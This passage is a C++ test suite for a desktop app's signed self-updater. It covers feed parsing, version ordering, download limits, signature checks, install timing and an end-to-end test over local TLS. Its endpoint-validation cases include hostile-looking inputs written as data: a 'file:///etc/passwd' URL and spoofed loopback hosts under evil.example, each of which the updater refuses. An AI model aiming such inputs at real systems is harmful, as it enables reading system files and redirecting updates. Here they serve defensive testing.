    // does not parse it; this test is about the passing on.
    write_file(dir.path() / "ca.pem", "PEM TEXT");
    world->env["MW_DESKTOP_UPDATE_CA"] = (dir.path() / "ca.pem").string();
    world->env.erase("MW_DESKTOP_UPDATE_URL");
    mw::check_for_update(state);
    ASSERT_EQ(world->requests.size(), 2u);
    EXPECT_EQ(world->requests[1].url, FEED);
    EXPECT_EQ(world->requests[1].extra_roots_pem, std::optional<std::string>("PEM TEXT"));

    // A value that is not valid text counts as unset.
    world->env["MW_DESKTOP_UPDATE_URL"] = "https://mirror.test/\xff";
    // The CA variable is still set here, but the address variable now holds a byte that is not
    // valid UTF-8, so the configured feed is used again.
    mw::check_for_update(state);
    ASSERT_EQ(world->requests.size(), 3u);
    EXPECT_EQ(world->requests[2].url, FEED);
}

TEST_F(UpdateRun, NothingNewKeepsWhatAnEarlierAttemptShowed) {
    auto state = make_state();
    offer("0.2.0", {}, true);
    mw::check_for_update(state);
    ASSERT_EQ(state->status()["state"], "error");

    // Offers the very version that is running. The run ends idle and clears the error, but the
    // version and notes published by the failed attempt stay in the status.
    offer("0.1.12");
    mw::check_for_update(state);
    json status = state->status();
    EXPECT_EQ(status["state"], "idle");
    EXPECT_EQ(status["error"], json());
    EXPECT_EQ(status["version"], "0.2.0");
    EXPECT_EQ(status["notes"], "Faster arenas.");
}

TEST_F(UpdateRun, ProgressIsVisibleWhileDownloading) {
    auto state = make_state();
    offer("0.2.0");
    std::vector<json> seen;
    // Takes a status from inside the fetch, so the run must not hold a lock that status() also
    // needs while it downloads, or this would hang. The feed has to be fetched without a progress
    // callback; otherwise the first snapshots would not show "downloading".
    world->between_chunks = [&] { seen.push_back(state->status()); };
    mw::check_for_update(state);
    ASSERT_GE(seen.size(), 2u);
    std::uint64_t last = 0;
    for (const auto& s : seen) {
        EXPECT_EQ(s["state"], "downloading");
        EXPECT_EQ(s["version"], "0.2.0");
        EXPECT_EQ(s["total"], installer_bytes("0.2.0").size());
        // The count must grow with every piece: 7, 14, 21, 28 and 34 for this installer. A
        // repeated value would mean that a piece was reported but not added.
        EXPECT_GT(s["downloaded"].get<std::uint64_t>(), last);
        last = s["downloaded"];
    }
    EXPECT_EQ(last, installer_bytes("0.2.0").size());
}

TEST_F(UpdateRun, UnannouncedLengthLeavesTotalEmpty) {
    auto state = make_state();
    offer("0.2.0");
    // Set after offer(), which would have replaced the reply along with this flag. The count of
    // downloaded bytes still works, since it comes from the pieces.
    world->replies[installer_url("0.2.0")].announce_length = false;
    mw::check_for_update(state);
    json status = state->status();
    EXPECT_EQ(status["state"], "ready");
    EXPECT_EQ(status["total"], json());
    EXPECT_EQ(status["downloaded"], installer_bytes("0.2.0").size());
}

TEST_F(UpdateRun, WaitingUpdateSurvivesLaterRuns) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    state->later();
    ASSERT_EQ(state->status()["deferred"], true);

    // The same version again: no download, nothing logged, still put off.
    std::size_t before = world->requests.size();
    // Counted beforehand, because the log and the request list already hold the first run; the
    // checks below look at the growth alone.
    std::size_t lines = logs().size();
    mw::check_for_update(state);
    EXPECT_EQ(world->requests.size(), before + 1) << "only the feed is asked";
    EXPECT_EQ(logs().size(), lines + 1) << "only 'checking' is logged";
    EXPECT_EQ(state->status()["state"], "ready");
    EXPECT_EQ(state->status()["deferred"], true);

    // A failing feed does not disturb the waiting update.
    world->replies[FEED] = {503, ""};
    mw::check_for_update(state);
    EXPECT_EQ(state->status()["state"], "ready");
    EXPECT_EQ(state->status()["error"], json());

    // A newer one that does not verify: back to the waiting one.
    world->replies.clear();
    std::string bytes = installer_bytes("0.3.0");
    // Put together by hand to give the feed other notes than offer() would. The signature belongs
    // to the untouched 0.3.0 bytes, while the body served on the next line has text added, so the
    // check of the file fails.
    world->replies[FEED] = {200, feed_json("0.3.0", installer_url("0.3.0"), signer.feed_signature(bytes), "Newer.")};
    world->replies[installer_url("0.3.0")] = {200, bytes + "tampered"};
    mw::check_for_update(state);
    json status = state->status();
    EXPECT_EQ(status["state"], "ready");
    EXPECT_EQ(status["version"], "0.2.0");
    EXPECT_EQ(status["notes"], "Newer.");
    EXPECT_EQ(status["error"], json());
    EXPECT_EQ(logs().back(), "check failed: 0.3.0 refused: the signature does not match the file");

    // The install on exit still installs 0.2.0.
    mw::install_on_exit_of(state);
    // The world was cleared above, so the 0.2.0 installer can no longer be downloaded. The bytes
    // that start here are those kept from the first run.
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].first, installer_bytes("0.2.0"));
}

TEST_F(UpdateRun, NewerVerifiedUpdateReplacesTheWaitingOne) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    state->later();
    offer("0.3.0");
    mw::check_for_update(state);
    json status = state->status();
    EXPECT_EQ(status["state"], "ready");
    EXPECT_EQ(status["version"], "0.3.0");
    // Putting off 0.2.0 does not carry over to 0.3.0: a newly verified update is offered afresh.
    EXPECT_EQ(status["deferred"], false);
    ASSERT_TRUE(state->install());
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].first, installer_bytes("0.3.0"));
}

TEST_F(UpdateRun, AutoInstallsRightAfterVerification) {
    auto state = make_state(true);
    offer("0.2.0");
    mw::check_for_update(state);
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].first, installer_bytes("0.2.0"));
    // These are the arguments of an install that restarts the app. An install at exit leaves out
    // the last one.
    EXPECT_EQ(world->started[0].second, (std::vector<std::string>{"--", "--passive", "--relaunch"}));
    EXPECT_EQ(logs(), (std::vector<std::string>{checking(), available("0.2.0"), verified("0.2.0"),
                                                "MW_DESKTOP_UPDATE_AUTO=1: installing now",
                                                "installing 0.2.0 and restarting"}));
}

TEST_F(UpdateRun, AutoInstallFailureIsLogged) {
    auto state = make_state(true);
    offer("0.2.0");
    world->start_failure = "cannot start the installer: Permission denied";
    mw::check_for_update(state);
    // Nobody waits for a result when the install starts by itself, so the log and the status are
    // where its failure can be seen.
    EXPECT_EQ(logs().back(), "not installed: cannot start the installer: Permission denied");
    EXPECT_EQ(state->status()["state"], "error");
}

// --- Install, later and the install on exit.

TEST_F(UpdateRun, InstallWithNothingReadyChangesNothing) {
    auto state = make_state();
    offer("0.2.0", {}, true);
    mw::check_for_update(state);
    // The failed run left an error in the status. Comparing the complete status before and after
    // shows that a refused install does not overwrite that error with its own.
    json before = state->status();
    auto result = state->install();
    ASSERT_FALSE(result);
    EXPECT_EQ(result.message(), "no update is ready");
    EXPECT_EQ(state->status(), before);
    EXPECT_TRUE(world->started.empty());
}

TEST_F(UpdateRun, InstallStartsTheVerifiedBytesOnce) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    ASSERT_TRUE(state->install());
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].first, installer_bytes("0.2.0"));
    // The installer gets the restart flag because the user asked to install now and expects the
    // app to come back.
    EXPECT_EQ(world->started[0].second, (std::vector<std::string>{"--", "--passive", "--relaunch"}));
    EXPECT_EQ(logs().back(), "installing 0.2.0 and restarting");
    // Taken out: neither a second install nor the exit hook finds it.
    EXPECT_EQ(state->install().message(), "no update is ready");
    mw::install_on_exit_of(state);
    EXPECT_EQ(world->started.size(), 1u);
}

TEST_F(UpdateRun, FailedInstallDropsTheUpdate) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    world->start_failure = "cannot start the installer: Exec format error";
    auto result = state->install();
    ASSERT_FALSE(result);
    EXPECT_EQ(result.message(), "cannot start the installer: Exec format error");
    json status = state->status();
    EXPECT_EQ(status["state"], "error");
    // The caller gets the bare reason, while the status shown to the user has a sentence in front
    // of it. Both texts are checked, as they are made separately.
    EXPECT_EQ(status["error"], "The update could not be installed: cannot start the installer: Exec format error");
    EXPECT_EQ(status["version"], "0.2.0");
    EXPECT_EQ(status["notes"], "Faster arenas.");
    // Starting an installer would succeed again from here on, so the refusal on the next line
    // shows that the failed update was really dropped and not kept for another attempt.
    world->start_failure.reset();
    EXPECT_EQ(state->install().message(), "no update is ready");

    // The next run downloads it again.
    mw::check_for_update(state);
    EXPECT_EQ(state->status()["state"], "ready");
}

TEST_F(UpdateRun, LaterLogsOnlyWhenSomethingWaits) {
    auto state = make_state();
    state->later();
    EXPECT_EQ(state->status()["deferred"], true);
    // With nothing waiting, later() still sets the flag but writes no line, so not even the log
    // file exists.
    EXPECT_FALSE(fs::exists(state->log_path()));

    offer("0.2.0");
    mw::check_for_update(state);
    EXPECT_EQ(state->status()["deferred"], false) << "a new verified update is offered again";
    state->later();
    EXPECT_EQ(state->status()["deferred"], true);
    EXPECT_EQ(logs().back(), "later: will install when the app closes");
}

TEST_F(UpdateRun, ExitInstallsWithoutRelaunch) {
    auto state = make_state();
    mw::install_on_exit_of(state);
    // The exit hook runs each time the app closes, usually with nothing to do, and must then leave
    // no trace.
    EXPECT_FALSE(fs::exists(state->log_path())) << "nothing waits, nothing is logged";

    offer("0.2.0");
    mw::check_for_update(state);
    state->later();
    mw::install_on_exit_of(state);
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].second, (std::vector<std::string>{"--", "--passive"}));
    EXPECT_EQ(logs().back(), "installing 0.2.0 as the app closes");

    // The exit install before this used up 0.2.0, so a new offer is needed to have something
    // waiting that can fail.
    world->start_failure = "no room";
    offer("0.3.0");
    mw::check_for_update(state);
    mw::install_on_exit_of(state);
    EXPECT_EQ(logs().back(), "not installed: no room");
}

TEST_F(UpdateRun, ExitEventInstallsThePublishedState) {
    auto state = make_state();
    offer("0.2.0");
    mw::check_for_update(state);
    // The published state belongs to the whole process and this assertion needs the slot to be
    // empty, so a second test that publishes a state in the same process would make one of the two
    // fail.
    ASSERT_TRUE(mw::UPDATES.set(state)) << "no other test publishes a state";
    mw::install_on_exit(mw::platform::RunEvent::Ready);
    EXPECT_TRUE(world->started.empty()) << "only the exit event installs";
    mw::install_on_exit(mw::platform::RunEvent::Exit);
    ASSERT_EQ(world->started.size(), 1u);
    EXPECT_EQ(world->started[0].second, (std::vector<std::string>{"--", "--passive"}));
}

// --- The schedule and the install thread.

TEST_F(UpdateRun, ScheduleWaitsFiveSecondsThenSixHoursAfterEachRun) {
    auto state = make_state();
    // An error answer keeps each run to a single request, so the number of requests equals the
    // number of finished runs.
    world->replies[FEED] = {500, ""};
    std::vector<std::pair<std::chrono::seconds, std::size_t>> sleeps;  // duration, feed requests so far
    // The sleep function is passed in, so six hours cost no time here. It notes the wanted
    // duration and how many runs came before it, and returning false ends the loop.
    mw::update_loop(state, [&](std::chrono::seconds d) {
        sleeps.emplace_back(d, world->requests.size());
        return sleeps.size() < 4;
    });
    // The fourth sleep returns false, so three runs happen: none before the 5 second sleep, and
    // one before each later sleep of 21600 seconds, which is six hours.
    ASSERT_EQ(sleeps.size(), 4u);
    EXPECT_EQ(sleeps[0], std::make_pair(std::chrono::seconds(5), std::size_t{0}));
    EXPECT_EQ(sleeps[1], std::make_pair(std::chrono::seconds(21600), std::size_t{1}));
    EXPECT_EQ(sleeps[2], std::make_pair(std::chrono::seconds(21600), std::size_t{2}));
    EXPECT_EQ(sleeps[3], std::make_pair(std::chrono::seconds(21600), std::size_t{3}));
}

namespace {

// Stands in for the real update record, so that the install thread can be watched without an
// update. The test thread and the install thread both touch `installed_at`, which is why it is
// read and written under `mutex` until the install is known to have happened.
class RecordingControl : public mw::UpdateControl {
public:
    std::mutex mutex;
    std::condition_variable cv;
    std::optional<std::chrono::steady_clock::time_point> installed_at;
    // Fails by default, so the thread has an error to report on standard error.
    mw::Status answer = mw::error("no update is ready");

    json status() override { return json::object(); }
    mw::Status install() override {
        std::lock_guard lock(mutex);
        installed_at = std::chrono::steady_clock::now();
        cv.notify_all();
        return answer;
    }
    void later() override {}

    bool wait(std::chrono::seconds limit) {
        std::unique_lock lock(mutex);
        // The predicate is checked before sleeping, so an install that happened before the call is
        // not missed. Returns false when the limit passes first.
        return cv.wait_for(lock, limit, [&] { return installed_at.has_value(); });
    }
};

}  // namespace

TEST(UpdateInstallThread, InstallsAfterAPauseAndReportsFailure) {
    auto control = std::make_shared<RecordingControl>();
    testing::internal::CaptureStderr();
    auto start = std::chrono::steady_clock::now();
    mw::spawn_update_install(control);
    {
        std::lock_guard lock(control->mutex);
        // Looked at right after the call returns, which shows that the install does not run on the
        // caller's thread. In the app, this leaves time for an answer to be sent before the
        // process ends.
        EXPECT_FALSE(control->installed_at.has_value()) << "the install waits for its pause on its own thread";
    }
    ASSERT_TRUE(control->wait(std::chrono::seconds(10)));
    // A lower bound on the pause, measured from before the thread was started. There is no tight
    // upper bound; the wait above allows ten seconds.
    EXPECT_GE(*control->installed_at - start, std::chrono::milliseconds(400));
    // The thread writes the error line, then lets go of its reference.
    for (int i = 0; i < 200 && control.use_count() > 1; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
    EXPECT_EQ(control.use_count(), 1) << "the thread keeps no reference once done";
    // Read after the thread has let go of its reference, up to two seconds later. Taking the
    // captured text earlier could miss the line, which is written after install() returns.
    EXPECT_EQ(testing::internal::GetCapturedStderr(), "[mw-desktop] update not installed: no update is ready\n");
}

// --- The updater's pure steps.

TEST(UpdateFeed, ReadsOffersForThisPlatform) {
    // Three outcomes are told apart: an offer, nothing newer (`offered` empty and `error` null),
    // and a feed that cannot be used. Version order is semantic: 0.1.100 is newer than 0.1.12
    // although it sorts lower as text, a release is newer than its own pre-release, and build
    // metadata does not count. The versions are compared before the platforms are looked at, so a
    // feed of the same version may lack this platform.
    struct Case {
        const char* name;
        std::string body;
        const char* current;
        std::optional<std::string> offered;  // nullopt: nothing offered
        const char* error;                   // non-null: fails with this text
    } cases[] = {
        {"newer", feed_json("1.0.0", "https://d/x", "c2ln"), "0.1.12", "1.0.0", nullptr},
        {"release after its pre-release", feed_json("0.2.0", "https://d/x", "c2ln"), "0.2.0-rc.1", "0.2.0", nullptr},
        {"pre-release newer than this", feed_json("0.2.0-rc.1", "https://d/x", "c2ln"), "0.1.12", "0.2.0-rc.1",
         nullptr},
        {"numeric, not text, order", feed_json("0.1.100", "https://d/x", "c2ln"), "0.1.12", "0.1.100", nullptr},
        {"same", feed_json("0.1.12", "https://d/x", "c2ln"), "0.1.12", std::nullopt, nullptr},
        {"only build metadata differs", feed_json("0.1.12+7", "https://d/x", "c2ln"), "0.1.12", std::nullopt, nullptr},
        {"older", feed_json("0.1.2", "https://d/x", "c2ln"), "0.1.12", std::nullopt, nullptr},
        {"same, with nothing for this platform", R"({"version":"0.1.12","platforms":{}})", "0.1.12", std::nullopt,
         nullptr},
        {"not an object", "[]", "0.1.12", std::nullopt, "the release feed is not a JSON object"},
        {"no version", R"({"platforms":{}})", "0.1.12", std::nullopt, "the release feed has no version"},
        {"version not semantic", feed_json("v1.0.0", "https://d/x", "c2ln"), "0.1.12", std::nullopt,
         "the release feed's version is not usable: "},
        {"no platforms", R"({"version":"1.0.0"})", "0.1.12", std::nullopt, "the release feed has no platforms"},
        {"no url", R"({"version":"1.0.0","platforms":{"linux-x86_64":{"signature":"c2ln"}}})", "0.1.12",
         std::nullopt, "the release feed gives no download URL for linux-x86_64"},
        {"no signature", R"({"version":"1.0.0","platforms":{"linux-x86_64":{"url":"https://d/x"}}})", "0.1.12",
         std::nullopt, "the release feed gives no signature for linux-x86_64"},
    };
    for (const auto& c : cases) {
        auto result = mw::read_release_feed(c.body, c.current, mw::UPDATE_PLATFORM_KEY);
        if (c.error) {
            ASSERT_FALSE(result) << c.name;
            // Compared as a beginning, because the message about an unusable version goes on with
            // the parser's own detail.
            EXPECT_EQ(result.message().rfind(c.error, 0), 0u) << c.name << ": " << result.message();
            continue;
        }
        ASSERT_TRUE(result) << c.name << ": " << result.message();
        // The result is nested: the outer one says whether the feed could be read, the inner one
        // whether it offers something newer. An empty inner value is a normal answer and not an
        // error.
        ASSERT_EQ(result->has_value(), c.offered.has_value()) << c.name;
        if (c.offered) {
            EXPECT_EQ((*result)->version, *c.offered) << c.name;
            EXPECT_EQ((*result)->url, "https://d/x");
            EXPECT_EQ((*result)->signature, "c2ln");
            EXPECT_TRUE((*result)->relaunch);
        }
    }
    auto no_notes = mw::read_release_feed(feed_json("1.0.0", "https://d/x", "c2ln", std::nullopt), "0.1.12",
                                          mw::UPDATE_PLATFORM_KEY);
    ASSERT_TRUE(no_notes && no_notes->has_value());
    EXPECT_FALSE((*no_notes)->notes);
}

TEST(UpdateFeed, EndpointsMustBeHttpsUnlessLoopback) {
    // Plain http passes for a loopback address or `localhost`, https for the hosts tried here. The
    // variable replaces the configured list entirely. In one row "[0:0::1]" comes back as "[::1]",
    // so the address is parsed and rewritten, not compared as text. That is also why a name like
    // 127.0.0.1.evil.example does not pass.
    struct Case {
        std::vector<std::string> configured;
        std::optional<std::string> url_env;
        std::optional<std::string> endpoint;  // nullopt: refused
    } cases[] = {
        {{"https://downloads.test/latest.json"}, std::nullopt, "https://downloads.test/latest.json"},
        {{"https://downloads.test/latest.json"}, "https://mirror.test/f.json", "https://mirror.test/f.json"},
        {{"https://downloads.test/latest.json"}, "http://127.0.0.1:8080/f.json", "http://127.0.0.1:8080/f.json"},
        {{"https://downloads.test/latest.json"}, "http://localhost:8080/f.json", "http://localhost:8080/f.json"},
        {{"https://downloads.test/latest.json"}, "http://[::1]:8080/f.json", "http://[::1]:8080/f.json"},
        {{"https://downloads.test/latest.json"}, "http://127.8.9.10/f.json", "http://127.8.9.10/f.json"},
        {{"https://downloads.test/latest.json"}, "http://[0:0::1]/f.json", "http://[::1]/f.json"},
        // Loopback means the addresses themselves, not names that look like them.
        {{"https://downloads.test/latest.json"}, "http://127.evil.example/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "http://127.0.0.1.evil.example/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "http://localhost.evil.example/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "http://128.0.0.1/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "http://[::2]/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "http://mirror.test/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "ftp://mirror.test/f.json", std::nullopt},
        {{"https://downloads.test/latest.json"}, "file:///etc/passwd", std::nullopt},
        {{"http://downloads.test/latest.json"}, std::nullopt, std::nullopt},
        {{}, std::nullopt, std::nullopt},
    };
    for (const auto& c : cases) {
        auto options = mw::configure_updater(c.configured, c.url_env, std::nullopt, CURRENT);
        std::string label = c.url_env ? *c.url_env : c.configured.empty() ? "none" : c.configured[0];
        ASSERT_EQ(options.ok(), c.endpoint.has_value()) << label << ": " << (options ? "" : options.message());
        if (options) EXPECT_EQ(options->endpoints, std::vector<std::string>{*c.endpoint}) << label;
    }
    // A relative address cannot be parsed as a URL by itself, and the message has to name the
    // variable so the user knows where to look.
    auto relative = mw::configure_updater({FEED}, "latest.json", std::nullopt, CURRENT);
    ASSERT_FALSE(relative);
    EXPECT_EQ(relative.message().rfind("MW_DESKTOP_UPDATE_URL: ", 0), 0u) << relative.message();

    TempDir dir;
    // A folder can be opened for reading on Linux, but reading from it fails, so the error comes
    // from the read and not from the open.
    auto folder = mw::configure_updater({FEED}, std::nullopt, dir.path().string(), CURRENT);
    ASSERT_FALSE(folder);
    EXPECT_EQ(folder.message(), "MW_DESKTOP_UPDATE_CA " + dir.path().string() + ": Is a directory");
}

// --- The updater's own client on a loopback http server.

TEST(UpdateClient, BodiesOverTheCapAreRefusedWhileTheyStream) {
    constexpr std::uint64_t cap = 64 * 1024;
    mw::test::TestServer server([](const mw::test::Request& r) {
        mw::test::Response res;
        // The paths that are not named here send 65537 bytes, one more than the cap, which is the
        // smallest body that must be refused. "/exact" sends 65536 and must pass, so the limit
        // itself is allowed. "/endless" is 256 MiB, 4096 times the cap.
        res.fill_size = r.path == "/exact" ? cap : r.path == "/endless" ? std::size_t{256} << 20 : cap + 1;
        // Without a length the client cannot refuse from the headers and has to count the bytes as
        // they arrive.
        res.no_length = r.path == "/endless" || r.path == "/unannounced";
        res.chunked = r.path == "/chunked";
        return res;
    });
    auto fetch = [&](const std::string& path) {
        mw::UpdateRequest request;
        request.url = server.url() + path;
        request.timeout = std::chrono::seconds(60);
        request.max_bytes = cap;
        // An empty callback is passed, so the cap has to be enforced without anybody listening to
        // the progress.
        return mw::fetch_for_update(request, {});
    };
    auto exact = fetch("/exact");
    ASSERT_TRUE(exact) << exact.message();
    EXPECT_EQ(exact->body.size(), cap);
    // An announced length over the cap, one without a length, chunks, and a
    // stream far larger than the cap that the client stops reading.
    for (const char* path : {"/announced", "/unannounced", "/chunked", "/endless"}) {
        auto over = fetch(path);
        ASSERT_FALSE(over) << path;
        // The same text is expected whichever way the excess was noticed, from the announced
        // length or while counting.
        EXPECT_EQ(over.message(), "request to " + server.url() + path +
                                      " failed: the answer is larger than the limit of 65536 bytes")
            << path;
    }
}

// --- The whole road: a local https feed, the real client, the real signature
// check, the real installer start and the end of the process.

namespace {

// Goes through the shell with its output thrown away, and is true for exit code 0 alone. A missing
// `openssl` tool therefore shows up as false.
bool run(const std::string& command) { return std::system((command + " >/dev/null 2>&1").c_str()) == 0; }

// A certificate authority and a server certificate for 127.0.0.1, made now.
struct TestPki {
    fs::path ca, cert, key;
    bool ok = false;

    // The paths go into the shell commands unquoted, so the folder's name must not contain spaces
    // or characters special to the shell.
    explicit TestPki(const fs::path& dir) {
        ca = dir / "ca.pem";
        cert = dir / "server.pem";
        key = dir / "server.key";
        auto d = dir.string();
        write_file(dir / "server.ext",
                   "basicConstraints=CA:FALSE\nsubjectAltName=IP:127.0.0.1\nextendedKeyUsage=serverAuth\n");
        // Three steps in order: a self-signed CA, a key with a signing request for the server, and
        // the server certificate signed by that CA. The first failure stops the chain and leaves
        // `ok` false, which users of this struct must check.
        ok = run("openssl req -x509 -newkey ec -pkeyopt ec_paramgen_curve:prime256v1 -nodes -days 2 -subj "
                 "'/CN=Menhirwarden Test CA' -addext basicConstraints=critical,CA:TRUE -addext "
                 "keyUsage=critical,keyCertSign -keyout " + d + "/ca.key -out " + ca.string()) &&
             run("openssl req -newkey ec -pkeyopt ec_paramgen_curve:prime256v1 -nodes -subj '/CN=127.0.0.1' "
                 "-keyout " + key.string() + " -out " + d + "/server.csr") &&
             run("openssl x509 -req -in " + d + "/server.csr -CA " + ca.string() + " -CAkey " + d +
                 "/ca.key -CAcreateserial -days 2 -extfile " + d + "/server.ext -out " + cert.string());
    }
};

// A small https server on 127.0.0.1: one connection at a time, GET only,
// answers by path, closes after each answer.
class TlsServer {
public:
    struct Reply {
        int status = 200;
        std::string body;
    };

    // Failures return early and leave `port_` at 0, which is what ok() reports. The thread is
    // started last, when the context, the socket and the port are in place.
    explicit TlsServer(const TestPki& pki) {
        ctx_ = SSL_CTX_new(TLS_server_method());
        if (SSL_CTX_use_certificate_file(ctx_, pki.cert.c_str(), SSL_FILETYPE_PEM) != 1 ||
            SSL_CTX_use_PrivateKey_file(ctx_, pki.key.c_str(), SSL_FILETYPE_PEM) != 1)
            return;
        fd_ = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in addr{};
        addr.sin_family = AF_INET;
        // The port is left at 0, so the system picks a free one and getsockname reads it back.
        // Test runs side by side therefore do not collide.
        addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t len = sizeof addr;
        if (::bind(fd_, reinterpret_cast<sockaddr*>(&addr), sizeof addr) != 0 || ::listen(fd_, 8) != 0 ||
            ::getsockname(fd_, reinterpret_cast<sockaddr*>(&addr), &len) != 0)
            return;
        port_ = ntohs(addr.sin_port);
        thread_ = std::thread([this] { serve(); });
    }
    // The order matters. The flag is set first, then shutdown wakes the thread blocked in accept,
    // and the descriptor is closed after the join, so its number cannot be reused while the thread
    // still works with it. The join also waits for a connection that is being served.
    ~TlsServer() {
        stopping_ = true;
        if (fd_ >= 0) ::shutdown(fd_, SHUT_RDWR);
        if (thread_.joinable()) thread_.join();
        if (fd_ >= 0) ::close(fd_);
        SSL_CTX_free(ctx_);
    }

    bool ok() const { return port_ != 0; }
    std::string url(const std::string& path) const { return "https://127.0.0.1:" + std::to_string(port_) + path; }
    // May be called while the server is running. It has to be for the feed, whose text contains
    // the server's own port.
    void set(const std::string& path, Reply reply) {
        std::lock_guard lock(mutex_);
        replies_[path] = std::move(reply);
    }
    std::vector<std::string> heads() {
        std::lock_guard lock(mutex_);
        return heads_;
    }

private:
    void serve() {
        while (!stopping_) {
            int client = ::accept(fd_, nullptr, nullptr);
            // The normal way out: accept fails once the destructor has shut the listening socket
            // down.
            if (client < 0) return;
            SSL* ssl = SSL_new(ctx_);
            SSL_set_fd(ssl, client);
            // A failed handshake is expected in one test, where the client does not trust the CA.
            // The connection is dropped and the loop goes on to the next one.
            if (SSL_accept(ssl) == 1) answer(ssl);
            SSL_shutdown(ssl);
            // SSL_set_fd does not hand over the descriptor, so SSL_free leaves it open and it is
            // closed separately afterwards.
            SSL_free(ssl);
            ::close(client);
        }
    }

    void answer(SSL* ssl) {
        std::string head;
        char buf[4096];
        // The end of the head may come in a later read than its beginning, so the search covers
        // everything gathered so far. A client that hangs up before the blank line gets no answer
        // and is not recorded.
        while (head.find("\r\n\r\n") == std::string::npos) {
            int n = SSL_read(ssl, buf, sizeof buf);
            if (n <= 0) return;
            head.append(buf, static_cast<std::size_t>(n));
        }
        {
            std::lock_guard lock(mutex_);
            heads_.push_back(head);
        }
        // For "GET /latest.json HTTP/1.1" the spaces are at 3 and 16, so the path is the 12
        // characters from position 4. A query would stay part of the path and has to match the key
        // as well.
        auto sp1 = head.find(' ');
        auto sp2 = head.find(' ', sp1 + 1);
        std::string path = head.substr(sp1 + 1, sp2 - sp1 - 1);
        Reply reply{404, "not here"};
        {
            std::lock_guard lock(mutex_);
            // Copied under the lock, so set() can replace the entry while the answer is being
            // written.
            if (auto it = replies_.find(path); it != replies_.end()) reply = it->second;
        }
        std::string out = "HTTP/1.1 " + std::to_string(reply.status) + " X\r\nContent-Length: " +
                          std::to_string(reply.body.size()) + "\r\nConnection: close\r\n\r\n" + reply.body;
        // The socket is blocking, so one call writes the complete answer or fails. A failure needs
        // no handling here, since the client notices the short answer.
        SSL_write(ssl, out.data(), static_cast<int>(out.size()));
    }

    std::map<std::string, Reply> replies_;
    SSL_CTX* ctx_ = nullptr;
    int fd_ = -1;
    int port_ = 0;
    std::atomic<bool> stopping_{false};
    std::thread thread_;
    // Guards `replies_` and `heads_`, which the test thread and the server thread share.
    std::mutex mutex_;
    std::vector<std::string> heads_;
};

// Uses the real client, the real files and a real installer process. The feed and the clock of the
// process are not scripted, so these tests need the `openssl` command and a free loopback port.
class UpdateEndToEnd : public ::testing::Test {
public:
    TempDir dir;
    fs::path data_dir = dir.path() / "data";
    fs::path record = dir.path() / "installer-ran.txt";
    MinisignSigner signer;
    std::unique_ptr<TestPki> pki;
    // A shell script that writes two lines, its own path and its arguments, to a ".part" file and
    // renames that to `record`. The rename makes the file appear complete in one step, so a reader
    // that polls for it does not find half of it.
    std::string installer;

    void SetUp() override {
        fs::create_directories(dir.path() / "pki");
        pki = std::make_unique<TestPki>(dir.path() / "pki");
        ASSERT_TRUE(pki->ok) << "the openssl command could not make the test certificates";
        // The installer notes where it ran from and with what, then goes.
        installer = "#!/bin/sh\nprintf '%s\\n' \"$0\" \"$*\" > '" + record.string() + ".part' && mv '" +
                    record.string() + ".part' '" + record.string() + "'\n";
    }

    // The record with the real client and installer, the feed from the environment.
    std::shared_ptr<UpdateState> make_state(const TlsServer& server, std::optional<fs::path> ca) {
        mw::UpdateConfig config;
        config.current = CURRENT;
        config.data_dir = data_dir;
        // A name under .invalid does not resolve, so if the variable were ignored the run would
        // fail instead of reaching a real host.
        config.endpoints = {"https://downloads.menhirwarden.invalid/downloads/latest.json"};
        config.pubkey = signer.settings_pubkey();
        // The real fetch and installer start are kept, and just the variable lookup is replaced
        // below, so the test does not depend on the surrounding environment.
        config.io = mw::system_update_io(data_dir);
        std::map<std::string, std::string> env{{"MW_DESKTOP_UPDATE_URL", server.url("/latest.json")}};
        if (ca) env["MW_DESKTOP_UPDATE_CA"] = ca->string();
        // The map is copied into the closure, because the state outlives this function.
        config.io.env = [env](const char* name) -> std::optional<std::string> {
            auto it = env.find(name);
            if (it == env.end()) return std::nullopt;
            return it->second;
        };
        return mw::make_update_state(std::move(config));
    }

    // Serves a feed offering 0.2.0 whose installer is `served`, with a
    // signature made over the real installer as `options` say, naming 0.2.0.
    std::unique_ptr<TlsServer> serve(const std::string& served, SignOptions options = {}) {
        options.trusted_comment += "\tversion:0.2.0";
        // The server has to exist before the feed is written, as the feed contains the installer's
        // address with the port the system picked.
        auto server = std::make_unique<TlsServer>(*pki);
        if (!server->ok()) return server;
        server->set("/installer.run", {200, served});
        // Signed over `installer` and not over `served`. Passing other bytes for `served` is thus
        // how a test produces a tampered download.
        server->set("/latest.json", {200, feed_json("0.2.0", server->url("/installer.run"),
                                                    signer.feed_signature(installer, options))});
        return server;
    }

    // The installer runs in a process of its own that this one did not start directly, so there is
    // nothing to join and the file is polled for: 500 rounds of 20 ms, about ten seconds.
    std::optional<std::string> wait_for_record() {
        for (int i = 0; i < 500; ++i) {
            if (fs::exists(record)) return read_file(record);
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
        return std::nullopt;
    }

    std::vector<fs::path> installer_files() {
        std::vector<fs::path> out;
        // With an error code, a missing data folder gives an empty list instead of an exception.
        std::error_code ec;
        for (const auto& e : fs::directory_iterator(data_dir, ec)) {
            if (e.path().filename().string().rfind("update-installer-", 0) == 0) out.push_back(e.path());
        }
        return out;
    }
};

}  // namespace

